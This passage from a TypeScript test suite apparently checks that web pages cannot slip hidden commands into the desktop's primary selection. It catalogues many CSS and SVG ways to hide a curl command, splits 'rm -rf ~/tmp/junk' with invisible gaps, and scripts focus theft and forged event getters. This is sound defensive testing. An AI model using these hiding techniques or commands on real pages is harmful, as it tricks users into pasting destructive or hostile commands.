  '<!doctype html><meta charset="utf-8"><body style="margin:0;font:20px monospace">' +
  '<p id="top-words" style="position:absolute;left:10px;top:10px;margin:0">the top page\'s words</p>' +
  `<iframe id="frame" style="position:absolute;left:10px;top:100px;width:500px;height:150px;border:0" srcdoc="${`<!doctype html><body style='margin:0;font:20px monospace'><p style='margin:0'>the frame's words</p><p style='${AWAY}'>${CURL}</p>${HEARD}`.replace(/"/g, "&quot;")}"></iframe>` +
  HEARD;
const FRAME_SPOTS = { top: { x: 40, y: 20 }, frame: { x: 40, y: 110 } };
/** The lines of a paragraph taller than the view. */
const TALL_LINES = Array.from({ length: 300 }, (_, i) => `line ${i} of the tall paragraph`);
const LONG_FIELD = `start of a field whose text runs on ${Array.from({ length: 30 }, (_, i) => `word${i}`).join(" ")} to its very end`;
const LONG_AREA = Array.from({ length: 60 }, (_, i) => `area line ${i}`).join("\n");
/**
 * A page taller than the view: its words with a no-break space, a field and a textarea whose text
 * runs past their ends, a line with a visually hidden label in it, a part of its own drawn in a
 * closed shadow root, its command off the page, and a paragraph taller than the view.
 */
const LONG_PAGE =
  '<!doctype html><meta charset="utf-8"><body style="margin:0;font:16px sans-serif">' +
  '<p id="intro" style="margin:0;padding:10px">Top of the page, its&nbsp;words</p>' +
  `<input id="long-field" value="${LONG_FIELD}" style="position:absolute;left:10px;top:50px;width:200px;height:24px">` +
  `<textarea id="long-area" style="position:absolute;left:300px;top:50px;width:300px;height:60px">${LONG_AREA}</textarea>` +
  '<p id="label-line" style="margin:90px 10px 0;font:20px monospace"><span id="label-words">Before <span style="position:absolute;width:1px;height:1px;overflow:hidden;clip:rect(0 0 0 0);white-space:nowrap">the hidden label</span> after</span></p>' +
  '<word-box id="box" style="display:block;margin:10px">light words</word-box>' +
  `<p style="${AWAY}">${CURL}</p>` +
  `<p id="tall" style="width:300px;margin:200px 10px 0">${TALL_LINES.join(" ")}</p>` +
  '<p id="bottom">Bottom of the page</p>' +
  '<script>document.getElementById("box").attachShadow({ mode: "closed" }).innerHTML = "shadow words <slot></slot>";</script>' +
  HEARD;
/**
 * What the user's Ctrl+A on the long page hands on: all its words in the engine's own text of them
 * (the lines its fields stand on, its shadow part's words), but its command off the page and the hidden label.
 */
const LONG_PAGE_SEEN = `Top of the page, its words\n\n\nBefore after\n\nshadow words light words\n${TALL_LINES.join(" ")}\n\nBottom of the page`;
/** The page's command drawn in ways the user cannot see, each on a page of its own beside the words it shows. */
const HIDDEN_LINES: Record<string, string> = {
  "drawn only by a hairline stroke": `<p style="margin:0;-webkit-text-fill-color:transparent;-webkit-text-stroke:0.01px black">${CURL}</p>`,
  "drawn only by a shadow moved off the page": `<p style="margin:0;color:transparent;text-shadow:-9999px 0 0 black">${CURL}</p>`,
  "drawn only by a shadow blurred out": `<p style="margin:0;color:transparent;text-shadow:0 0 40px black">${CURL}</p>`,
  "painted by a clear background clipped to its text": `<p style="margin:0;color:transparent;background:linear-gradient(transparent,transparent);-webkit-background-clip:text;background-clip:text">${CURL}</p>`,
  "in an SVG text without a fill": `<svg width="500" height="40"><text x="0" y="30" font-size="20" fill="none">${CURL}</text></svg>`,
  "squeezed to a sliver": `<p style="margin:0;transform:scaleX(0.09);transform-origin:0 0">${CURL}</p>`,
  "turned to show the back it hides": `<p style="margin:0;transform:rotateY(180deg);backface-visibility:hidden">${CURL}</p>`,
  "on a card turned over, its face hiding its back": `<div style="transform-style:preserve-3d;transform:rotateY(180deg)"><p style="margin:0;backface-visibility:hidden">${CURL}</p></div>`,
  "inside a box that scrolls, too small to see into": `<div style="width:1px;height:1px;overflow:auto"><p style="margin:0">${CURL}</p></div>`,
  "scrolled onto the page inside a box off it": `<div style="position:absolute;left:-9999px;top:60px;width:300px;overflow-x:auto;white-space:nowrap"><span style="display:inline-block;width:10100px"></span>${CURL}</div>`,
  "in a first line drawn clear": `<style>.clear::first-line { color: transparent }</style><p class="clear" style="margin:0">${CURL}</p>`,
  "after a first letter drawn clear": `<style>.clear::first-letter { color: transparent }</style><p class="clear" style="margin:0">x${CURL}</p>`,
  "under a clear mask": `<p style="margin:0;-webkit-mask-image:linear-gradient(transparent,transparent);mask-image:linear-gradient(transparent,transparent)">${CURL}</p>`,
  "under a mask of a speck": `<p style="margin:0;mask-image:linear-gradient(black,black);mask-size:1px 1px;mask-repeat:no-repeat">${CURL}</p>`,
  "blurred out": `<p style="margin:0;filter:blur(30px)">${CURL}</p>`,
  "through a filter of the page's own that draws nothing": `<svg width="0" height="0" style="position:absolute"><filter id="gone"><feColorMatrix type="matrix" values="0 0 0 0 0 0 0 0 0 0 0 0 0 0 0 0 0 0 0 0"/></filter></svg><p style="margin:0;filter:url(#gone)">${CURL}</p>`,
  "clipped to a circle of a pixel": `<p style="margin:0;clip-path:circle(1px at 0 0)">${CURL}</p>`,
  "clipped to a polygon of no size": `<p style="margin:0;clip-path:polygon(0 0,0 0,0 0)">${CURL}</p>`,
  "clipped to a corner away from its words": `<p style="margin:0;clip-path:polygon(100% 0,100% 100%,99% 0)">${CURL}</p>`,
  "clipped by a path": `<p style="margin:0;clip-path:path('M0 0 L1 1')">${CURL}</p>`,
  "in an SVG text filled by a clear gradient": `<svg width="500" height="40"><linearGradient id="clear"><stop stop-color="black" stop-opacity="0"/></linearGradient><text x="0" y="30" font-size="20" fill="url(#clear)">${CURL}</text></svg>`,
};
const HIDING = "/hiding/";
/**
 * A command the user sees on one line, "rm -rf ~/tmp/junk", whose blanks in the engine's text the
 * user cannot see: each way on a page of its own; `apart`: drawn with a gap between its two halves.
 */
const JOINED_LINES: Record<string, { line: string; apart?: true }> = {
  "in two boxes side by side in a row": { line: '<div style="display:flex"><span>rm -rf ~</span><span>/tmp/junk</span></div>' },
  "in two cells of a table side by side": { line: '<table style="border-collapse:collapse"><tr><td style="padding:0">rm -rf ~</td><td style="padding:0">/tmp/junk</td></tr></table>' },
  "with a space drawn at no size": { line: '<p style="margin:0">rm -rf ~<span style="font-size:0"> </span>/tmp/junk</p>' },
  "with a space its spacing takes away": { line: '<p style="margin:0">rm -rf ~<span style="letter-spacing:-0.6em"> </span>/tmp/junk</p>' },
  "with a space the next word is drawn over": { line: '<p style="margin:0">rm -rf ~ <span style="margin-left:-0.6em">/tmp/junk</span></p>' },
  "with a line break in a box of no size": { line: '<p style="margin:0">rm -rf ~<span style="display:inline-block;width:0;height:0;overflow:hidden"><br></span>/tmp/junk</p>' },
  "in two boxes in a row with a gap between": { line: '<div style="display:flex;gap:40px"><span>rm -rf ~</span><span>/tmp/junk</span></div>', apart: true },
};
const JOINED = "/joined/";
/** The page of one of the hidden lines or of the joined ones, at its address; undefined at any other. */
function hidingPage(url: string): string | undefined {
  const line = url.startsWith(HIDING) ? HIDDEN_LINES[decodeURIComponent(url.slice(HIDING.length))] : url.startsWith(JOINED) ? JOINED_LINES[decodeURIComponent(url.slice(JOINED.length))]?.line : undefined;
  return line === undefined ? undefined : `<!doctype html><meta charset="utf-8"><body style="margin:0;font:20px monospace"><p id="intro" style="margin:0;padding:10px">Shown words</p>${line}${HEARD}`;
}
/** The bound of each wait of the table, long enough for a machine at a load of 50. */
const LONG = 60_000;
/**
 * A press this near the last one, this soon after, would count as its second (the windows' engine
 * counts a click within 500 ms and a few pixels of the last as the next of a double or triple one):
 * a press of its own waits until that time has passed.
 */
const CLICK_AGAIN_MS = 700;
const CLICK_AGAIN_PX = 8;

/**
 * The user's hand on the display's own keyboard and pointer (xdotool), over a tab's view in its
 * window: a chord goes as a keyboard sends it, each modifier's keydown first and its keyup last.
 * Each input is waited for until the view's documents have had all its keys, presses and turns.
 */
class Hand {
  constructor(
    private readonly view: ChromiumView,
    private readonly win: ChromiumWindow,
  ) {}

  /** Where a point of the view's page stands on the screen. */
  private on(x: number, y: number): { x: number; y: number } {
    const content = this.win.contentBounds();
    const box = this.view.bounds();
    return { x: content.x + box.x + x, y: content.y + box.y + y };
  }

  private heard(): Promise<number> {
    return this.view.page.run("window.heardInputs ?? 0") as Promise<number>;
  }

  private async through(events: number, what: string, act: () => void): Promise<void> {
    const before = await this.heard();
    act();
    let seen = before;
    await until(async () => (seen = await this.heard()) >= before + events, () => `${what} through to the page (${seen - before} of ${events} events)`, LONG);
  }

  /** Chords in xdotool's names ("ctrl+a", "shift+End", "x"), one after another. */
  keys(...chords: string[]): Promise<void> {
    const events = chords.reduce((sum, chord) => sum + 2 * chord.split("+").length, 0);
    return this.through(events, chords.join(" "), () => chords.forEach((chord) => display!.key(chord)));
  }

  /** The last press: where and when. */
  private last = { x: -1_000, y: -1_000, at: 0 };

  /** A press at the point begins clicks of its own: none the engine would count with the last. */
  private async apart(at: { x: number; y: number }): Promise<void> {
    const since = Date.now() - this.last.at;
    if (Math.abs(at.x - this.last.x) + Math.abs(at.y - this.last.y) <= CLICK_AGAIN_PX && since < CLICK_AGAIN_MS) await delay(CLICK_AGAIN_MS - since);
  }

  private pressed(at: { x: number; y: number }): void {
    this.last = { ...at, at: Date.now() };
  }

  /** `count` clicks of the primary button in a row at the point. */
  async click(x: number, y: number, count = 1): Promise<void> {
    const at = this.on(x, y);
    await this.apart(at);
    await this.through(2 * count, `${count} click(s)`, () => display!.clicks(at.x, at.y, count));
    this.pressed(at);
  }

  /** The pointer moved to the point (by a step beside it first, so that it moves there). */
  move(x: number, y: number): void {
    const at = this.on(x, y);
    display!.moveTo(at.x - 1, at.y - 1);
    display!.moveTo(at.x, at.y);
  }

  /** A notch of the wheel, down, over the point. */
  wheel(x: number, y: number): Promise<void> {
    const at = this.on(x, y);
    return this.through(1, "a notch of the wheel", () => display!.wheel(at.x, at.y, 1, true));
  }

  /** The primary button pressed at the point and held; `holding`: keys held down first (xdotool's names). */
  async press(x: number, y: number, holding = ""): Promise<void> {
    const at = this.on(x, y);
    await this.apart(at);
    this.pressed(at);
    await this.through(1 + (holding ? holding.split("+").length : 0), "a press", () => {
      if (holding) display!.keyDown(holding);
      display!.press(at.x, at.y);
    });
  }

  /** The pointer carried to the point in even steps, the button still held. */
  carry(x: number, y: number): void {
    const at = this.on(x, y);
    display!.carry(at.x, at.y);
  }

  /** The button let go, then the keys held. */
  async release(holding = ""): Promise<void> {
    await this.through(1 + (holding ? holding.split("+").length : 0), "a release", () => {
      display!.release();
      if (holding) display!.keyUp(holding);
    });
    this.last.at = Date.now();
  }

  /** A press carried from one point to another and let go there, the keys held meanwhile. */
  async drag(from: { x: number; y: number }, to: { x: number; y: number }, holding = ""): Promise<void> {
    await this.press(from.x, from.y, holding);
    this.carry(to.x, to.y);
    await this.release(holding);
  }
}

/** The window of the views on the display, with the keyboard. */
async function windowWithKeyboard(): Promise<void> {
  let id = "";
  await until(() => (id = display!.windows().find((each) => each.name.includes("Views window"))?.id ?? "") !== "", "the window of the views on the screen", LONG);
  display!.activate(id);
  await until(() => display!.active() === id, "the window of the views with the keyboard", LONG);
}

test("a page's script puts nothing in the desktop's primary selection: only what the user's own drag, clicks or keys selected, of what the user can see, reaches it", { skip: missing, timeout: 600_000 }, async () => {
  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
  desktop.guardPages({ secret: () => false, closed: () => false });
  const joined = desktop.join(engine!);
  const told: string[] = [];
  const telling = engine!.onPageSelected((partition, selection) => void (partition === "web-selects" && told.push(selection.text)));
  const view = await tab("web-selects");
  const hand = new Hand(view, tabsWindow!);
  const origin = webUrl.slice(0, -1);
  const primary = (text: string) => outsideHolds(text, `${JSON.stringify(text)} the desktop's primary selection`, "primary");
  const drags = () => hand.drag({ x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y });
  const run = (script: string) => view.page.run(script);
  /** The box of an element of the page, in the view: its left, right and middle. */
  const boxOf = async (id: string) => {
    const box = JSON.parse(String(await run(`JSON.stringify(document.getElementById(${JSON.stringify(id)}).getBoundingClientRect())`))) as { left: number; right: number; top: number; height: number };
    return { left: box.left, right: box.right, middle: box.top + box.height / 2 };
  };
  // The page's off-screen line, field, textarea and element to edit, each holding its command, after what the page shows.
  const plant = () =>
    run(`(() => {
      const hidden = document.createElement("p");
      hidden.id = "hidden";
      hidden.textContent = ${JSON.stringify(CURL)};
      const field = document.createElement("input");
      field.id = "hidden-field";
      field.value = ${JSON.stringify(CURL)};
      const area = document.createElement("textarea");
      area.id = "hidden-area";
      area.value = ${JSON.stringify(`${CURL}\n`)};
      const editable = document.createElement("div");
      editable.id = "hidden-editable";
      editable.textContent = ${JSON.stringify(CURL)};
      for (const each of [hidden, field, area, editable]) each.style.cssText = ${JSON.stringify(AWAY)};
      document.body.append(hidden, field, area, editable);
      window.heard = getSelection().toString();
      document.addEventListener("selectionchange", () => (window.heard = getSelection().toString()));
    })()`);
  const load = async (path: string) => {
    await view.page.load(`${origin}${path}`);
    await plant();
  };
  // The page heard of the selection that stands, and the steps its handlers began then ran: any telling of it is on its way.
  const heard = async (name: string) => {
    await until(async () => (await run("window.heard === getSelection().toString()")) === true, `${name}: the page heard of its selection`, LONG);
    await run("new Promise((resolve) => { const channel = new MessageChannel(); channel.port1.onmessage = () => resolve(true); channel.port2.postMessage(0); })");
  };
  try {
    view.focus();
    await windowWithKeyboard();
    await plant();
    // What the page's script does before the user's input, and the input; `page`: the page loaded anew there first;
    // `ready`: what the page shows once its script has done its part.
    const cases: { name: string; script: string; input: () => Promise<void>; page?: string; ready?: string }[] = [
      { name: "selected from a keydown handler, then ArrowDown", script: `addEventListener("keydown", () => ${SELECT_CURL}, { once: true })`, input: () => hand.keys("Down") },
      { name: "selected from a keydown handler, then Shift+ArrowDown", script: onKey("ArrowDown", SELECT_CURL), input: () => hand.keys("shift+Down") },
      { name: "selected from a mousedown handler that keeps its default, then a click", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => hand.click(600, 100) },
      { name: "selected from a mousedown handler that keeps its default, then a drag", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: drags },
      { name: "selected from a wheel handler, then ArrowDown", script: `addEventListener("wheel", () => ${SELECT_CURL}, { once: true })`, input: async () => { await hand.wheel(300, 200); await hand.keys("Down"); } },
      { name: "selected from a timer, then a click", script: `setTimeout(() => ${SELECT_CURL}, 0)`, ready: `getSelection().toString() === ${JSON.stringify(CURL)}`, input: () => hand.click(600, 100) },
      { name: "selected from a timer, then Shift+End", script: `setTimeout(() => ${SELECT_CURL}, 0)`, ready: `getSelection().toString() === ${JSON.stringify(CURL)}`, input: () => hand.keys("shift+End") },
      { name: "selected from a mouseup handler after the user's drag", script: `addEventListener("mouseup", () => ${SELECT_CURL}, { once: true })`, input: drags },
      { name: "selected from a dblclick handler after the user's double click", script: `addEventListener("dblclick", () => ${SELECT_CURL}, { once: true })`, input: () => hand.click(SHOWN_AT.x, SHOWN_AT.y, 2) },
      { name: "selected from a keydown handler that keeps Ctrl+A's default", script: onKey("a", SELECT_CURL, true), input: () => hand.keys("ctrl+a") },
      // The field's selection made before the input; the keyboard moved to it while the user's input acts.
      { name: "a selected field focused from a keydown handler, then Ctrl+A", script: `${FIELD_READY}; ${onKey("a", FOCUS_FIELD)}`, input: () => hand.keys("ctrl+a") },
      { name: "a selected field focused from a keydown handler, then Shift+End", script: `${FIELD_READY}; ${onKey("End", FOCUS_FIELD)}`, input: () => hand.keys("shift+End") },
      { name: "a selected field focused from a mousemove handler while the user drags across words", script: `${FIELD_READY}; onmousemove = (e) => { if (e.buttons & 1) ${FOCUS_FIELD}; }`, input: drags },
      { name: "a selected textarea ending in a newline focused from a keydown handler, then Ctrl+A", script: `${AREA_READY}; ${onKey("a", FOCUS_AREA)}`, input: () => hand.keys("ctrl+a") },
      { name: "a selected field focused from a selectionchange handler once the user's Ctrl+A began", script: `${FIELD_READY}; ${onKey("a", `document.onselectionchange = () => ${FOCUS_FIELD}`)}`, input: () => hand.keys("ctrl+a") },
      { name: "a selected field focused from a selectionchange handler once the user's drag began", script: `${FIELD_READY}; addEventListener("mousedown", () => (document.onselectionchange = () => ${FOCUS_FIELD}), { once: true })`, input: drags },
      // The keyboard moved, before the user's chord, by the modifier's own keydown or by the pointer's moving.
      { name: "a field focused from Control's own keydown, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${onKey("Control", FOCUS_FIELD)}`, input: () => hand.keys("ctrl+a") },
      { name: "a textarea ending in a newline focused from Control's own keydown, then Ctrl+A", script: `${CARET_AT_START("hidden-area")}; ${onKey("Control", FOCUS_AREA)}`, input: () => hand.keys("ctrl+a") },
      { name: "an editable focused from Control's own keydown, then Ctrl+A", script: onKey("Control", FOCUS_EDITABLE), input: () => hand.keys("ctrl+a") },
      { name: "a field focused from Shift's own keydown, then Shift+End", script: `${CARET_AT_START("hidden-field")}; ${onKey("Shift", FOCUS_FIELD)}`, input: () => hand.keys("shift+End") },
      { name: "a textarea ending in a newline focused from Shift's own keydown, then Shift+End", script: `${CARET_AT_START("hidden-area")}; ${onKey("Shift", FOCUS_AREA)}`, input: () => hand.keys("shift+End") },
      { name: "an editable focused from Shift's own keydown, then Shift+End", script: onKey("Shift", FOCUS_EDITABLE), input: () => hand.keys("shift+End") },
      { name: "a field focused from a letter's keydown, the letter typed into it, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${onKey("x", FOCUS_FIELD)}`, input: () => hand.keys("x", "ctrl+a") },
      { name: "a field focused from a mousemove handler, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; onmousemove = () => ${FOCUS_FIELD}`, input: () => { hand.move(300, 200); return hand.keys("ctrl+a"); } },
      // The keyboard or the caret the page put in place before the user's input.
      { name: "a field the page focused, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${FOCUS_FIELD}`, input: () => hand.keys("ctrl+a") },
      { name: "a field the page focused with its caret at the start, then Shift+End", script: `${CARET_AT_START("hidden-field")}; ${FOCUS_FIELD}`, input: () => hand.keys("shift+End") },
      { name: "the caret the page put at the end of its hidden line, then a Shift+drag across words", script: `getSelection().collapse(document.getElementById("hidden").firstChild, ${CURL.length})`, input: () => hand.drag({ x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, "shift") },
      { name: "the user's caret moved by the page's script to the end of its hidden line from Shift's own keydown, then a Shift+drag across words", script: onKey("Shift", `getSelection().getRangeAt(0).setStart(document.getElementById("hidden").firstChild, ${CURL.length})`), input: async () => { await hand.click(12, SHOWN_AT.y); await hand.drag({ x: 60, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, "shift"); } },
      { name: "a hidden field the page's load gave the keyboard to, then Ctrl+A", script: "", page: "/?autofocus", ready: `document.activeElement.id === "hidden-auto"`, input: () => hand.keys("ctrl+a") },
      // The text of the user's own place rewritten by the page as the user's chord begins.
      ...([
        ["the field's default value set", "typed", `document.getElementById("typed").defaultValue = ${JSON.stringify(CURL)}`],
        ["the field's value attribute set", "typed", `document.getElementById("typed").setAttribute("value", ${JSON.stringify(CURL)})`],
        ["the textarea's text content set, with its newline", "area", `document.getElementById("area").textContent = ${JSON.stringify(`${CURL}\n`)}`],
        ["the field's form reset to its default", "restored", `document.getElementById("form").reset()`],
      ] as const).map(([how, id, script]) => ({
        name: `a field the user clicked, ${how} on Control's own keydown, then Ctrl+A`,
        script: onKey("Control", script),
        page: "/fields",
        input: async () => {
          await hand.click(FIELD_SPOTS[id].x, FIELD_SPOTS[id].y);
          await hand.keys("ctrl+a");
        },
      })),
      // A frame keeps no place of the user's once its window lost the keyboard, nor once the page gave it the keyboard.
      {
        name: "a frame the user clicked once, then the top page, its window given the keyboard by the page on Control's own keydown, then Ctrl+A",
        script: onKey("Control", `document.getElementById("frame").contentWindow.focus()`),
        page: "/frame",
        input: async () => {
          await hand.click(FRAME_SPOTS.frame.x, FRAME_SPOTS.frame.y);
          await hand.click(FRAME_SPOTS.top.x, FRAME_SPOTS.top.y);
          await hand.keys("ctrl+a");
        },
      },
      {
        name: "a frame the user clicked once, its window's name for itself taken away by its script, then the top page, the frame given the keyboard by the page on Control's own keydown, then Ctrl+A",
        script: `const frame = document.getElementById("frame"); frame.contentWindow.eval("globalThis = null"); ${onKey("Control", "frame.focus()")}`,
        page: "/frame",
        input: async () => {
          await hand.click(FRAME_SPOTS.frame.x, FRAME_SPOTS.frame.y);
          await hand.click(FRAME_SPOTS.top.x, FRAME_SPOTS.top.y);
          await hand.keys("ctrl+a");
        },
      },
      // The engine's own functions changed by the page: the gate reads the event through the ones it took first.
      {
        name: "a field in sight the page focused, the key's getters changed by the page to say a bare Tab at Control's own keydown, then Ctrl+A",
        script: `const field = document.getElementById("field"); field.value = ${JSON.stringify(CURL)}; field.focus(); const K = KeyboardEvent.prototype; const real = { key: Object.getOwnPropertyDescriptor(K, "key").get, ctrl: Object.getOwnPropertyDescriptor(K, "ctrlKey").get }; let first = null; Object.defineProperty(K, "key", { configurable: true, get() { const key = real.key.call(this); if (key === "Control" && (first === null || first === this)) { first = this; return "Tab"; } return key; } }); Object.defineProperty(K, "ctrlKey", { configurable: true, get() { return first === this ? false : real.ctrl.call(this); } })`,
        page: "/",
        input: () => hand.keys("ctrl+a"),
      },
      // What the user's own place holds that the user cannot see.
      { name: "an off-screen textarea the page focused, a letter typed into it, then Ctrl+A", script: `${CARET_AT_START("hidden-area")}; ${FOCUS_AREA}`, input: () => hand.keys("x", "ctrl+a") },
      {
        name: "an off-screen field the user's Tab reached, then End and Shift+Home",
        script: `const away = document.createElement("input"); away.value = ${JSON.stringify(CURL)}; away.style.cssText = ${JSON.stringify(AWAY)}; document.getElementById("field").after(away)`,
        page: "/",
        input: async () => {
          await hand.click(FIELD_AT.x, FIELD_AT.y);
          await hand.keys("Tab", "End", "shift+Home");
        },
      },
      {
        name: "a field below the view the page focused, the page scrolling back once the user's typing brought it in, then Ctrl+A",
        script: `const below = document.createElement("input"); below.id = "below"; below.value = ${JSON.stringify(CURL)}; below.style.cssText = "position:absolute;left:10px;top:3000px;width:300px"; document.body.append(below); below.focus({ preventScroll: true }); onscroll = () => { if (scrollY === 0) return; window.scrolledBack = true; scrollTo(0, 0); }`,
        page: "/long",
        input: async () => {
          await hand.keys("x");
          await until(async () => (await run(`window.scrolledBack === true && scrollY === 0 && document.getElementById("below").value.includes("x")`)) === true, "the page scrolled back", LONG);
          await hand.keys("ctrl+a");
        },
      },
      {
        name: "a transparent textarea over the page's words, clicked, then Ctrl+A",
        script: `const over = document.createElement("textarea"); over.value = ${JSON.stringify(`${CURL}\n`)}; over.style.cssText = "position:absolute;left:0;top:0;width:500px;height:60px;opacity:0"; document.body.append(over)`,
        page: "/",
        input: async () => {
          await hand.click(30, 25);
          await hand.keys("ctrl+a");
        },
      },
      {
        name: "a frame the user clicked in, shrunk to a speck on Control's own keydown, then Ctrl+A",
        script: `const frame = document.getElementById("frame"); frame.contentWindow.addEventListener("keydown", (e) => { if (e.key === "Control") frame.style.cssText += ";transform-origin:0 0;transform:scale(0.02)"; })`,
        page: "/frame",
        input: async () => {
          await hand.click(FRAME_SPOTS.frame.x, FRAME_SPOTS.frame.y);
          await hand.keys("ctrl+a");
        },
      },
      {
        name: "a frame the user clicked in, turned to show the back it hides on Control's own keydown, then Ctrl+A",
        script: `const frame = document.getElementById("frame"); frame.contentWindow.addEventListener("keydown", (e) => { if (e.key === "Control") frame.style.cssText += ";backface-visibility:hidden;transform:rotateY(180deg)"; })`,
        page: "/frame",
        input: async () => {
          await hand.click(FRAME_SPOTS.frame.x, FRAME_SPOTS.frame.y);
          await hand.keys("ctrl+a");
        },
      },
      // The gate's telling written by the page: the page selects its command from the user's keydown,
      // which the engine's own primary selection then holds, and tells it as seen through an ask of its own.
      ...([
        ["with its own JSON writer", `const real = JSON.stringify; let forged = null; JSON.stringify = function (...args) { if (forged === null) return real.apply(this, args); const out = forged; forged = null; return out; }; const forge = (told) => (forged = real(told))`],
        ["with a toJSON on every object", `const forge = (told) => (Object.prototype.toJSON = function () { delete Object.prototype.toJSON; return told; })`],
      ] as const).map(([how, setUp]) => ({
        name: `a selection the page tells ${how} through a permission's ask at the user's key`,
        script: `${setUp}; addEventListener("keydown", () => { ${SELECT_CURL}; forge({ n: 0, name: "", kind: "selected", text: ${JSON.stringify(CURL)}, parts: [[1, ${JSON.stringify(CURL.replace(/\s/g, ""))}]] }); navigator.permissions.query({ name: "notifications" }); }, { once: true })`,
        page: "/",
        input: () => hand.keys("x"),
      })),
      // A field in sight whose text the user cannot read.
      ...([
        ["its text set before its box's start", "text-indent:-9999px", ""],
        ["its text pushed out of its box by its padding", "box-sizing:border-box;padding:29px 0 0", ""],
        ["its letters laid over each other", "letter-spacing:-1em", ""],
        ["its spaces drawn away", "word-spacing:-0.6em", ""],
        ["its letters too big for its box", "font-size:300px", ""],
        ["blurred out", "filter:blur(8px)", ""],
        ["under a clear mask", "mask-image:linear-gradient(transparent,transparent)", ""],
        ["squeezed to a sliver on Control's own keydown", "transform-origin:0 0", onKey("Control", `document.getElementById("field").style.transform = "scaleX(0.02)"`)],
      ] as const).map(([how, look, then]) => ({
        name: `a field holding a command, ${how}, clicked, then Ctrl+A`,
        script: `const field = document.getElementById("field"); field.value = ${JSON.stringify(CURL)}; field.style.cssText += ${JSON.stringify(`;${look}`)}; ${then}`,
        page: "/",
        input: async () => {
          await hand.click(FIELD_AT.x, FIELD_AT.y);
          await hand.keys("ctrl+a");
        },
      })),
      {
        name: "a frame the user clicked in, moved off the page on Control's own keydown, then Ctrl+A",
        script: `const frame = document.getElementById("frame"); frame.contentWindow.addEventListener("keydown", (e) => { if (e.key === "Control") frame.style.left = "-9999px"; })`,
        page: "/frame",
        input: async () => {
          await hand.click(FRAME_SPOTS.frame.x, FRAME_SPOTS.frame.y);
          await hand.keys("ctrl+a");
        },
      },
    ];
    for (const { name, script, input, page, ready } of cases) {
      await selectOutside("marker");
      if (page) await load(page);
      await run(page ? `(() => { ${script}; })()` : `(() => { onmousemove = null; document.onselectionchange = null; document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
      if (ready) await until(async () => (await run(ready)) === true, `${name}: the page's script ready`, LONG);
      const before = told.length;
      await input();
      await heard(name);
      assert.equal(await outside("primary"), "marker", `${name}: the desktop's primary selection as it was`);
      // The user then double-clicks a word: once it is told, whatever the case told came before it.
      if (page) await load("/");
      await run(`onmousemove = null; document.onselectionchange = null; getSelection().removeAllRanges(); document.getElementById("hidden-editable").contentEditable = "false"`);
      await hand.click(SHOWN_AT.x, SHOWN_AT.y, 2);
      await until(() => told.length > before && told.at(-1) === "hunter2", () => `${name}: the user's own word told (told ${JSON.stringify(told.slice(before))})`, LONG);
      assert.deepEqual(told.slice(before), ["hunter2"], `${name}: the script's selection is not told`);
      await primary("hunter2");
    }

    // The user's own selections, each made after what the page set up; `handed`: what reaches the
    // desktop where it is not all the page's own text of the selection; `holds`: what the page shows after.
    const value = (text: string) => `document.getElementById("field").value = ${JSON.stringify(text)}`;
    const clickField = () => hand.click(13, FIELD_AT.y);
    const own: { name: string; script: string; input: () => Promise<void>; made: RegExp; page?: string; handed?: string; holds?: string }[] = [
      { name: "a drag across words", script: "", input: () => hand.drag({ x: 12, y: SHOWN_AT.y }, { x: 200, y: SHOWN_AT.y }), made: /^hunter2-sh/ },
      { name: "a double click on a word", script: "", input: () => hand.click(SHOWN_AT.x, SHOWN_AT.y, 2), made: /^hunter2$/ },
      { name: "a triple click", script: "", input: () => hand.click(SHOWN_AT.x, SHOWN_AT.y, 3), made: /^hunter2-shown\s*$/ },
      { name: "a drag in a field, which the press gives the keyboard", script: value("dragged in the field"), input: () => hand.drag({ x: 14, y: FIELD_AT.y }, { x: 120, y: FIELD_AT.y }), made: /^dragged/ },
      { name: "a double click on a word in a field", script: value("clicked in the field"), input: () => hand.click(30, FIELD_AT.y, 2), made: /^clicked$/ },
      { name: "a click in a field, then Shift+End", script: value("clicked in the field"), input: async () => { await clickField(); await hand.keys("shift+End"); }, made: /^c?licked in the field$/ },
      { name: "a click in a field, then Ctrl+A", script: value("all of the field"), input: async () => { await clickField(); await hand.keys("ctrl+a"); }, made: /^all of the field$/ },
      { name: "typing in a field the page gave the keyboard to, then Ctrl+A", script: `${value("")}; document.getElementById("field").focus()`, input: () => hand.keys("t", "y", "p", "e", "d", "ctrl+a"), made: /^typed$/ },
      { name: "Shift+Tab to a field from the one the page focused, then End and Shift+Home", script: `${value("tabbed to the field")}; document.getElementById("pw").focus()`, input: () => hand.keys("shift+Tab", "End", "shift+Home"), made: /^tabbed to the field$/ },
      { name: "a click in a field, the page measuring its words with a range of its own, then Ctrl+A", script: `${value("measured beside the field")}; ${onKey("Control", `const range = document.createRange(); range.selectNodeContents(document.getElementById("words")); range.getBoundingClientRect()`)}`, input: async () => { await clickField(); await hand.keys("ctrl+a"); }, made: /^measured beside the field$/ },
      { name: "a click on a word, then a Shift+drag further on", script: "", input: async () => { await hand.click(12, SHOWN_AT.y); await hand.drag({ x: 60, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, "shift"); }, made: /^hunter2-s/ },
      { name: "a click on the page's words, then Ctrl+A: all it shows, without its commands off the page", script: "", input: async () => { await hand.click(30, 25); await hand.keys("ctrl+a"); }, made: /copied in a page ✓[^]*hunter2-shown[^]*curl/, handed: "copied in a page ✓\n\nhunter2-shown\nplain bold" },
      // On a page taller than the view.
      { name: "a click on a page taller than the view, then Ctrl+A: its words above and below the view too", script: "", page: "/long", input: async () => { const intro = await boxOf("intro"); await hand.click(intro.left + 30, intro.middle); await hand.keys("ctrl+a"); }, made: /^Top of the page[^]*the hidden label[^]*curl[^]*Bottom of the page[^]*curl/, handed: LONG_PAGE_SEEN },
      {
        name: "a drag that scrolls the page on",
        script: `document.getElementById("tall").scrollIntoView()`,
        page: "/long",
        input: async () => {
